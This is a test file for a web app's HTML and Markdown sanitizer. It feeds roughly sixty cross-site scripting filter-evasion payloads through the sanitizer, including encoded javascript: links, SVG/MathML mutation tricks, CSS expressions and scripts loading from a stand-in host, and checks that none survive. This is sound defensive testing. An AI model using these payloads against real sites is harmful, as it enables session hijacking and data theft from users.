// @vitest-environment jsdom
// Filter-evasion payloads against the richest allow-list the app uses (the
// service's documents, which keep links, pictures, tables and plain colours):
// whatever survives must neither run nor load anything the use did not allow.
import { afterEach, describe, expect, it } from 'vitest'
import { mount } from '@vue/test-utils'
import RichText from './RichText.vue'
import { documentAllowList } from './rich-text/allow-lists'
import { sanitizeHtml, sanitizeMarkdown } from './rich-text/sanitize'
import { isServicePath } from '@/common/service-path'

const PAYLOADS: [string, string][] = [
  // event attributes
  ['img onerror, no quotes', '<img src=x onerror=window.__xss=1>'],
  ['img onerror, upper case', '<IMG SRC=x ONERROR="window.__xss=1">'],
  ['img onerror after a slash', '<img/src="x"/onerror="window.__xss=1">'],
  ['img onerror with a tab and new line', '<img src=x\tonerror\n=\n"window.__xss=1">'],
  ['body onload', '<body onload="window.__xss=1">'],
  ['p onmouseover', '<p onmouseover="window.__xss=1">悬停</p>'],
  ['details ontoggle', '<details open ontoggle="window.__xss=1"><summary>x</summary></details>'],
  ['input autofocus onfocus', '<input autofocus onfocus="window.__xss=1">'],
  ['video source onerror', '<video><source onerror="window.__xss=1"></video>'],
  ['marquee onstart', '<marquee onstart="window.__xss=1">x</marquee>'],
  ['table background onerror', '<table background="javascript:window.__xss=1"><tr><td onclick="window.__xss=1">x</td></tr></table>'],
  // javascript: URLs with case, space and entity tricks
  ['javascript link', '<a href="javascript:window.__xss=1">x</a>'],
  ['javascript link, mixed case', '<a href="JaVaScRiPt:window.__xss=1">x</a>'],
  ['javascript link, leading control characters', '<a href="\u0001\u0002javascript:window.__xss=1">x</a>'],
  ['javascript link, a tab inside the scheme', '<a href="jav\tascript:window.__xss=1">x</a>'],
  ['javascript link, decimal entities', '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;window.__xss=1">x</a>'],
  ['javascript link, hex entities without semicolons', '<a href="&#x6A&#x61&#x76&#x61&#x73&#x63&#x72&#x69&#x70&#x74&#x3A;window.__xss=1">x</a>'],
  ['javascript link, padded entities', '<a href="&#0000106&#0000097vascript:window.__xss=1">x</a>'],
  ['javascript link, entity colon', '<a href="javascript&colon;window.__xss=1">x</a>'],
  ['javascript picture', '<img src="javascript:window.__xss=1">'],
  ['vbscript link', '<a href="vbscript:msgbox(1)">x</a>'],
  // data: URLs
  ['data link', '<a href="data:text/html;base64,PHNjcmlwdD53aW5kb3cuX194c3M9MTwvc2NyaXB0Pg==">x</a>'],
  ['data link, upper case', '<a href="DATA:text/html,<script>window.__xss=1</script>">x</a>'],
  ['data picture', '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">'],
  ['object data', '<object data="data:text/html,<script>window.__xss=1</script>"></object>'],
  // SVG and MathML
  ['svg onload', '<svg onload="window.__xss=1"></svg>'],
  ['svg script', '<svg><script>window.__xss=1</script></svg>'],
  ['svg animate href', '<svg><a><animate attributeName="href" values="javascript:window.__xss=1"/><text y="20">x</text></a></svg>'],
  ['svg use of an outside document', '<svg><use href="data:image/svg+xml,<svg id=x onload=window.__xss=1>#x"/></svg>'],
  ['svg foreignObject', '<svg><foreignObject><iframe srcdoc="<script>window.__xss=1</script>"></iframe></foreignObject></svg>'],
  ['math link', '<math><maction actiontype="statusline" xlink:href="javascript:window.__xss=1">x</maction></math>'],
  ['math mtext style escape', '<math><mtext><table><mglyph><style><img src=x onerror=window.__xss=1></style></mglyph></table></mtext></math>'],
  ['svg namespace confusion', '<svg></p><style><a id="</style><img src=x onerror=window.__xss=1>">'],
  // frames, forms, meta, base
  ['iframe javascript', '<iframe src="javascript:window.__xss=1"></iframe>'],
  ['iframe srcdoc', '<iframe srcdoc="&lt;script&gt;window.__xss=1&lt;/script&gt;"></iframe>'],
  ['frameset', '<frameset><frame src="javascript:window.__xss=1"></frameset>'],
  ['form action', '<form action="javascript:window.__xss=1"><input type="submit"></form>'],
  ['button formaction', '<form><button formaction="javascript:window.__xss=1">提交</button></form>'],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=javascript:window.__xss=1">'],
  ['meta set-cookie', '<meta http-equiv="Set-Cookie" content="token=stolen">'],
  ['base href', '<base href="javascript:window.__xss=1//">'],
  ['link stylesheet', '<link rel="stylesheet" href="http://evil.test/x.css">'],
  ['embed', '<embed src="http://evil.test/x.swf">'],
  // paths a browser takes to another host
  ['picture at a backslash path', '<img src="/\\evil.test/x.png">'],
  ['picture at a path with a tab', '<img src="/&#9;/evil.test/x.png">'],
  // CSS expressions and imports
  ['style expression', '<p style="width: expression(window.__xss=1)">x</p>'],
  ['style url', '<p style="color: red; background-image: url(javascript:window.__xss=1)">x</p>'],
  ['style escaped expression', '<p style="color: \\65 xpression(window.__xss=1)">x</p>'],
  ['style comment split', '<p style="color: ex/**/pression(window.__xss=1)">x</p>'],
  ['style -moz-binding', '<p style="-moz-binding: url(http://evil.test/x.xml#xss)">x</p>'],
  ['style element import', '<style>@import "http://evil.test/x.css";</style>'],
  ['style behavior', '<p style="behavior: url(x.htc)">x</p>'],
  // broken and nested tags
  ['script', '<script>window.__xss=1</script>'],
  ['script with a source', '<script src="http://evil.test/x.js"></script>'],
  ['nested script', '<scr<script>ipt>window.__xss=1</scr</script>ipt>'],
  ['unclosed img', '<img src=x onerror="window.__xss=1"'],
  ['broken quote', '<img """><script>window.__xss=1</script>">'],
  ['comment break-out', '<!--<img src="--><img src=x onerror=window.__xss=1//">'],
  ['noscript break-out', '<noscript><p title="</noscript><img src=x onerror=window.__xss=1>">'],
  ['textarea break-out', '<textarea><img title="</textarea><img src=x onerror=window.__xss=1>">'],
  ['template', '<template><img src=x onerror=window.__xss=1></template>'],
  ['clobbering form', '<form id="x"><input name="attributes"></form><img name="getElementById">'],
]

const NEVER_TAGS = new Set(['script', 'style', 'iframe', 'frame', 'frameset', 'object', 'embed', 'form', 'input', 'button', 'meta', 'base', 'link', 'svg', 'math', 'template', 'textarea', 'noscript', 'video', 'source', 'details', 'marquee', 'body'])

/** Everything in the cleaned markup that could run or load something: any entry is a fault. */
function dangers(html: string): string[] {
  const box = document.createElement('div')
  box.innerHTML = html
  const found: string[] = []
  for (const el of Array.from(box.querySelectorAll('*'))) {
    const tag = el.tagName.toLowerCase()
    if (NEVER_TAGS.has(tag) || !documentAllowList.tags.includes(tag)) found.push(`<${tag}>`)
    for (const attr of Array.from(el.attributes)) {
      const name = attr.name.toLowerCase()
      if (/^on|srcdoc|action$|^xlink:|background|^name$|^id$/.test(name)) found.push(`${tag}[${name}]`)
      if (name === 'style' && /[(\\/]|url|expression|binding|behavior|import/i.test(attr.value)) found.push(`${tag}[style=${attr.value}]`)
    }
    const href = el.getAttribute('href')
    if (href !== null && !/^https?:\/\//i.test(href)) found.push(`href ${href}`)
    const src = el.getAttribute('src')
    if (src !== null && !/^https?:\/\//i.test(src) && !isServicePath(src)) found.push(`src ${src}`)
  }
  return found
}

afterEach(() => {
  document.body.innerHTML = ''
  delete (window as { __xss?: unknown }).__xss
})

describe('filter-evasion payloads', () => {
  it('holds enough cases to mean something', () => {
    expect(PAYLOADS.length).toBeGreaterThanOrEqual(40)
  })

  // the check would see each payload were it left as it is
  it.each(PAYLOADS)('%s is a danger when not cleaned', (_name, payload) => {
    expect(dangers(payload).length > 0 || /javascript:|vbscript:|data:|expression\(|evil\.test|\son[a-z]+\s*=/i.test(payload)).toBe(true)
  })

  it.each(PAYLOADS)('%s: nothing executable survives as markup', (_name, payload) => {
    const clean = sanitizeHtml(payload, documentAllowList)
    expect(dangers(clean)).toEqual([])
    expect(clean).not.toMatch(/javascript:|vbscript:|data:|expression\(|evil\.test/i)
  })

  it.each(PAYLOADS)('%s: nothing executable survives inside Markdown', (_name, payload) => {
    const clean = sanitizeMarkdown(`# 标题\n\n${payload}\n\n[链接](javascript:window.__xss=1)`, documentAllowList)
    expect(dangers(clean)).toEqual([])
    expect(clean).not.toMatch(/javascript:|vbscript:|data:|expression\(|evil\.test/i)
  })

  it('runs nothing once every payload is mounted on the page', async () => {
    const w = mount(RichText, { props: { content: PAYLOADS.map(([, p]) => p).join('\n'), allow: documentAllowList }, attachTo: document.body })
    await new Promise((r) => setTimeout(r, 20))
    expect((window as { __xss?: unknown }).__xss).toBeUndefined()
    expect(dangers(w.element.innerHTML)).toEqual([])
    w.unmount()
  })
})

describe('rich markup', () => {
  it.each([
    ['headings and bold', '<h2>标题</h2><h3>1.1 小节</h3><p><strong>粗</strong>和<em>斜</em></p>'],
    ['lists', '<ul><li>一</li><li>二</li></ul><ol><li>甲</li></ol>'],
    ['a table', '<table><thead><tr><th>服务</th><th>价格</th></tr></thead><tbody><tr><td colspan="2">99.00</td></tr></tbody></table>'],
    ['a picture over https', '<p><img src="https://pictures.qorvell.example/a.png" alt="图"></p>'],
    ['colours and alignment', '<p style="text-align: center"><span style="color: #c0392b">红</span><span style="color: rgb(47, 83, 255); background-color: yellow">蓝</span></p>'],
  ])('%s survive intact', (_name, html) => {
    expect(sanitizeHtml(html, documentAllowList)).toBe(html)
  })

  it('keeps the plain declarations of a style and drops the rest', () => {
    expect(sanitizeHtml('<span style="color: red; position: fixed; background-color: url(x)">字</span>', documentAllowList)).toBe('<span style="color: red">字</span>')
  })

  it('an http link opens in a new window without a handle back', () => {
    expect(sanitizeHtml('<a href="https://help.qorvell.example/x">帮助</a>', documentAllowList)).toBe(
      '<a href="https://help.qorvell.example/x" target="_blank" rel="noopener noreferrer">帮助</a>',
    )
  })
})
